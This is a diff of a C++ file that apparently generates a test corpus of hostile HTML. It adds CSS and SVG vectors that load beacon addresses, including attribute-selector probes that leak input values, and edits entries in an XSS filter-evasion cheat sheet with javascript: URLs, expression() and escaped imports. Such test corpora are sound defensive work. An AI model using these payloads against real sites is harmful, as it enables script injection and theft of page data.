@@ -8,27 +8,39 @@
 #include <fstream>
 #include <set>
 #include <stdexcept>
+#include <tuple>
 
 namespace hostilecorpus {
 
 namespace {
 
-// "{C}": the canary call; "{S}": a beacon address for a script; "{M:kind}":
-// a beacon address for markup of that kind.
-std::string fill(std::string text, const std::string& id, const std::string& beacon) {
+// "{C}": the canary call; "{S}": a beacon address for a script; "{B:kind}":
+// a beacon address for a style sheet's or reference's load of that kind;
+// "{M:kind}": a media host address for markup of that kind; "{F}", "{R}",
+// "{P}": the foreign frame page (its kind follows), the refreshing page, the
+// preloading page; "{FONT}": the font server's root.
+std::string fill(std::string text, const std::string& id, const Hosts& hosts, const std::string& font = {}) {
     const auto replaceAll = [&text](const std::string& what, const std::string& with) {
         for (auto at = text.find(what); at != std::string::npos; at = text.find(what, at + with.size()))
             text.replace(at, what.size(), with);
     };
     replaceAll("{C}", "canary('" + id + "')");
-    replaceAll("{S}", beacon + "/s/" + id);
-    replaceAll("{F}", beacon + "/frame/");
-    for (auto at = text.find("{M:"); at != std::string::npos; at = text.find("{M:", at)) {
-        const auto close = text.find('}', at);
-        const std::string kind = text.substr(at + 3, close - at - 3);
-        const std::string url = beacon + "/m/" + kind + "/" + id;
-        text.replace(at, close - at + 1, url);
-        at += url.size();
+    replaceAll("{S}", hosts.beacon + "/s/" + id);
+    replaceAll("{F}", hosts.frames + "/frame/");
+    replaceAll("{R}", hosts.refresh + "/refresh");
+    replaceAll("{P}", hosts.preload + "/preload");
+    replaceAll("{FONT}", font.empty() ? std::string("http://fonts.invalid") : font);
+    replaceAll("{ID}", id);
+    for (const auto& [mark, root, folder] :
+         {std::tuple{std::string("{M:"), hosts.media, std::string("/m/")},
+          std::tuple{std::string("{B:"), hosts.beacon, std::string("/b/")}}) {
+        for (auto at = text.find(mark); at != std::string::npos; at = text.find(mark, at)) {
+            const auto close = text.find('}', at);
+            const std::string kind = text.substr(at + 3, close - at - 3);
+            const std::string url = root + folder + kind + "/" + id;
+            text.replace(at, close - at + 1, url);
+            at += url.size();
+        }
     }
     return text;
 }
@@ -45,6 +57,91 @@ const Raw kFramesAndReloads[] = {
      "allow-top-navigation allow-forms\"></iframe>"},
     {"reloads", "<meta http-equiv=\"refresh\" content=\"0\">"},
     {"reloads", "<meta http-equiv=\"Refresh\" content=\"1\">"},
+};
+
+// Kept frames whose pages load them again by their header, or send
+// prefetches and preloads of their own.
+const Raw kFramesThatLoadAgain[] = {
+    {"frames that load again", "<iframe src=\"{R}\"></iframe>"},
+    {"frames that load again", "<iframe src=\"{P}\"></iframe>"},
+};
+
+// Style sheets read the page's markup, and what they load would report what
+// they matched: every rule at every depth, custom properties, linked sheets
+// in every spelling, escaped addresses beside the font server and without
+// one, the kinds of link that preload, and SVG references.
+const Raw kStyleReferences[] = {
+    {"style sheets and references",
+     "<style>div.w{color:red; div.c{background:url({B:nested})}}</style><div class=w><div "
+     "class=c>x</div></div>"},
+    {"style sheets and references",
+     "<style>div.w{& input[value^=\"a\"]{background-image:url({B:nested-value})}}</style><div class=w><input "
+     "value=\"abc\"></div>"},
+    {"style sheets and references",
+     "<style>div.c{color:red; @media all{background:url({B:media-in-rule})}}</style><div class=c>x</div>"},
+    {"style sheets and references",
+     "<style>@media all{@supports (display:block){p.g{background:url({B:grouped})}}}</style><p "
+     "class=g>x</p>"},
+    {"style sheets and references",
+     "<style>@layer l{p.l{background:image-set(\"{B:layer-image-set}\" 1x)}}</style><p class=l>x</p>"},
+    {"style sheets and references",
+     "<style>@container (min-width:1px){p.q{background:url({B:container})}}</style><div "
+     "style=\"container-type:inline-size\"><p class=q>x</p></div>"},
+    {"style sheets and references",
+     "<style>@scope (div.s){p{background:cross-fade(url({B:scope-cross-fade}) 50%, red)}}</style><div "
+     "class=s><p>x</p></div>"},
+    {"style sheets and references",
+     "<style>@keyframes kf{from{background-image:url({B:keyframes})}} p.k{animation:kf 9s "
+     "infinite}</style><p "
+     "class=k>x</p>"},
+    {"style sheets and references",
+     "<style>@font-face{font-family:fb;src:url({B:font-face})}p.f{font-family:fb}</style><p class=f>x</p>"},
+    {"style sheets and references",
+     "<div "
+     "style=\"--a:url({B:custom-property})\"><style>input[value^=\"a\"]{background-image:var(--a)}</"
+     "style><input "
+     "value=\"abc\"></div>"},
+    {"style sheets and references",
+     "<style>:root{--u:\"{B:custom-string}\"} p.v{background-image:image-set(var(--u) 1x)}</style><p "
+     "class=v>x</p>"},
+    {"style sheets and references",
+     "<style>@property --pi{syntax:\"<url>\";inherits:false;initial-value:url({B:property})}"
+     "p.pi{background-image:var(--pi)}</style><p class=pi>x</p>"},
+    {"style sheets and references", "<link rel=stylesheet href=\"{B:link-sheet}\"><input value=\"abc\">"},
+    {"style sheets and references", "<link REL=\"StyleSheet\" href=\"{B:link-capitals}\">"},
+    {"style sheets and references", "<link rel=\" stylesheet \" href=\"{B:link-padded}\">"},
+    {"style sheets and references",
+     "<link rel=\"alternate stylesheet\" title=t href=\"{B:link-alternate}\">"},
+    {"style sheets and references", "<link rel=\"preload\" as=\"style\" href=\"{B:link-preload-style}\">"},
+    {"style sheets and references", "<link rel=\"prefetch\" href=\"{B:link-prefetch}\">"},
+    {"style sheets and references",
+     "<link rel=\"preload\" as=\"fetch\" href=\"{B:link-preload}\" crossorigin>"},
+    {"style sheets and references", "<link rel=\"modulepreload\" href=\"{B:link-modulepreload}\">"},
+    {"style sheets and references",
+     "<style>@import url(\"data:text/css,p.d{background:url({B:data-import})}\");</style><p "
+     "class=d>x</p>"},
+    {"style sheets and references",
+     "<style>p.e{background:\\75 rl({B:escaped-url})}</style><p class=e>x</p>"},
+    {"style sheets and references", "<div style=\"background:\\75 rl({B:escaped-style})\">x</div>"},
+    // The escape makes the font server's host the start of another's (a host
+    // ending in a number would be no address at all).
+    {"style sheets and references",
+     "<style>@import \"{FONT}\\00002eoutside.plexora.test/b/escaped-import/{ID}\";</style>"},
+    {"style sheets and references",
+     "<style>@import \"{FONT}/kept-{ID}.css\";@font-face{font-family:fk;src:url({FONT}/kept-{ID}.ttf)}"
+     "p.fk{font-family:fk}</style><link rel=stylesheet href=\"{FONT}/kept-link-{ID}.css\"><p class=fk>x</p>"},
+    {"style sheets and references",
+     "<svg width=20 height=20><rect width=9 height=9 fill=\"url({B:svg-fill}#p)\"/></svg>"},
+    {"style sheets and references",
+     "<svg width=20 height=20><rect width=9 height=9 filter=\"url({B:svg-filter}#f)\"/></svg>"},
+    {"style sheets and references",
+     "<svg width=20 height=20><rect width=9 height=9 mask=\"url({B:svg-mask}#m)\" "
+     "stroke=\"url({B:svg-stroke}#s)\"/></svg>"},
+    {"style sheets and references",
+     "<svg width=20 height=20><rect width=9 height=9 style=\"fill:url({B:svg-style-fill}#p)\"/></svg>"},
+    {"style sheets and references",
+     "<svg width=20 height=20><path d=\"M1 1L9 9\" marker-start=\"url({B:svg-marker}#m)\" "
+     "clip-path=\"url({B:svg-clip}#c)\"/></svg>"},
 };
 
 // The foreign frame page's script: each refused kind of PageRequests.json
@@ -264,10 +361,10 @@ const Raw kCheatSheet[] = {
     {"filter evasion cheat sheet", "<BGSOUND SRC=\"javascript:{C};\">"},
     {"filter evasion cheat sheet", "<BR SIZE=\"&{{C}}\">"},
     {"filter evasion cheat sheet", "<LINK REL=\"stylesheet\" HREF=\"javascript:{C};\">"},
-    {"filter evasion cheat sheet", "<LINK REL=\"stylesheet\" HREF=\"{M:stylesheet}\">"},
-    {"filter evasion cheat sheet", "<STYLE>@import'{M:import}';</STYLE>"},
-    {"filter evasion cheat sheet", "<META HTTP-EQUIV=\"Link\" Content=\"<{M:stylesheet}>; REL=stylesheet\">"},
-    {"filter evasion cheat sheet", "<STYLE>BODY{-moz-binding:url(\"{M:binding}#xss\")}</STYLE>"},
+    {"filter evasion cheat sheet", "<LINK REL=\"stylesheet\" HREF=\"{B:stylesheet}\">"},
+    {"filter evasion cheat sheet", "<STYLE>@import'{B:import}';</STYLE>"},
+    {"filter evasion cheat sheet", "<META HTTP-EQUIV=\"Link\" Content=\"<{B:stylesheet}>; REL=stylesheet\">"},
+    {"filter evasion cheat sheet", "<STYLE>BODY{-moz-binding:url(\"{B:binding}#xss\")}</STYLE>"},
     {"filter evasion cheat sheet", "<STYLE>@im\\port'\\ja\\vasc\\ript:{C}';</STYLE>"},
     {"filter evasion cheat sheet", "<IMG STYLE=\"xss:expr/*XSS*/ession({C})\">"},
     {"filter evasion cheat sheet", "<STYLE TYPE=\"text/javascript\">{C};</STYLE>"},
@@ -317,10 +414,10 @@ const Raw kCheatSheet[] = {
     {"filter evasion cheat sheet", "<video poster=\"{M:poster}\" src=\"{M:video}\"></video>"},
     {"filter evasion cheat sheet", "<audio src=\"{M:audio}\"></audio>"},
     {"filter evasion cheat sheet", "<video><source src=\"{M:video-source}\" onerror=\"{C}\"></video>"},
-    {"filter evasion cheat sheet", "<div style=\"background:url({M:style-image})\">x</div>"},
-    {"filter evasion cheat sheet", "<style>p{background:url({M:style-image})}</style><p>x</p>"},
+    {"filter evasion cheat sheet", "<div style=\"background:url({B:style-image})\">x</div>"},
+    {"filter evasion cheat sheet", "<style>p{background:url({B:style-image})}</style><p>x</p>"},
     {"filter evasion cheat sheet",
-     "<style>@font-face{font-family:b;src:url({M:font})}p{font-family:b}</style><p>x</p>"},
+     "<style>@font-face{font-family:b;src:url({B:font})}p{font-family:b}</style><p>x</p>"},
     {"filter evasion cheat sheet", "<table background=\"{M:background}\"><tr><td>x</td></tr></table>"},
     {"filter evasion cheat sheet", "<input type=image src=\"{M:image}\">"},
     {"filter evasion cheat sheet", "<a ping=\"{S}\" href=\"https://example.com/\">x</a>"},
@@ -383,8 +480,8 @@ const Raw kCheatSheet[] = {
     {"filter evasion cheat sheet", "<div style=\"-webkit-mask:url(javascript:{C})\">x</div>"},
     {"filter evasion cheat sheet", "<style>*{x:expression({C})}</style>"},
     {"filter evasion cheat sheet", "<style>@import url(javascript:{C});</style>"},
-    {"filter evasion cheat sheet", "<style>@import \"{M:import}\";</style>"},
-    {"filter evasion cheat sheet", "<span style=\"content:url('{M:style-image}')\">x</span>"},
+    {"filter evasion cheat sheet", "<style>@import \"{B:import}\";</style>"},
+    {"filter evasion cheat sheet", "<span style=\"content:url('{B:style-image}')\">x</span>"},
 };
 
 // Payloads aimed at the system's own bridges: the snippet bridge's handlers,
@@ -670,7 +767,23 @@ std::string refusedKindSign(const std::string& kind) {
     return pageRequests()["refused"].value(kind, std::string());
 }
 
-std::vector<Vector> htmlVectors(const std::string& beacon) {
+std::string preloadPage(const std::string& beacon) {
+    return "<link rel=\"prefetch\" href=\"" + beacon +
+           "/b/frame-prefetch/p\"><link rel=\"preload\" as=\"fetch\" href=\"" + beacon +
+           "/b/frame-preload/p\" crossorigin><link rel=\"modulepreload\" href=\"" + beacon +
+           "/b/frame-modulepreload/p\"><p>no script here</p><img src=\"/loaded\" alt=\"\">";
+}
+
+std::vector<Vector> styleVectors(const Hosts& hosts, const std::string& fontServer) {
+    std::vector<Vector> vectors;
+    for (const auto& raw : kStyleReferences) {
+        const std::string id = "f" + std::to_string(vectors.size());
+        vectors.push_back({id, raw.source, fill(raw.html, id, hosts, fontServer)});
+    }
+    return vectors;
+}
+
+std::vector<Vector> htmlVectors(const Hosts& hosts) {
     std::vector<std::string> handlerStorage;
     std::vector<std::string> urlStorage;
     std::vector<std::string> frameStorage;
@@ -682,6 +795,8 @@ std::vector<Vector> htmlVectors(const std::string& beacon) {
     for (const auto& raw : kCheatSheet) all.push_back(raw);
     for (const auto& raw : kBridges) all.push_back(raw);
     for (const auto& raw : kFramesAndReloads) all.push_back(raw);
+    for (const auto& raw : kFramesThatLoadAgain) all.push_back(raw);
+    for (const auto& raw : kStyleReferences) all.push_back(raw);
     const auto handlers = handlerVectors(handlerStorage);
     all.insert(all.end(), handlers.begin(), handlers.end());
     const auto urls = urlVectors(urlStorage);
@@ -690,7 +805,7 @@ std::vector<Vector> htmlVectors(const std::string& beacon) {
     std::set<std::string> seen;
     for (const auto& raw : all) {
         const std::string id = "v" + std::to_string(vectors.size());
-        const std::string html = fill(raw.html, id, beacon);
+        const std::string html = fill(raw.html, id, hosts);
         if (!seen.insert(raw.html).second) throw std::logic_error(std::string("a vector twice: ") + raw.html);
         vectors.push_back({id, raw.source, html});
     }
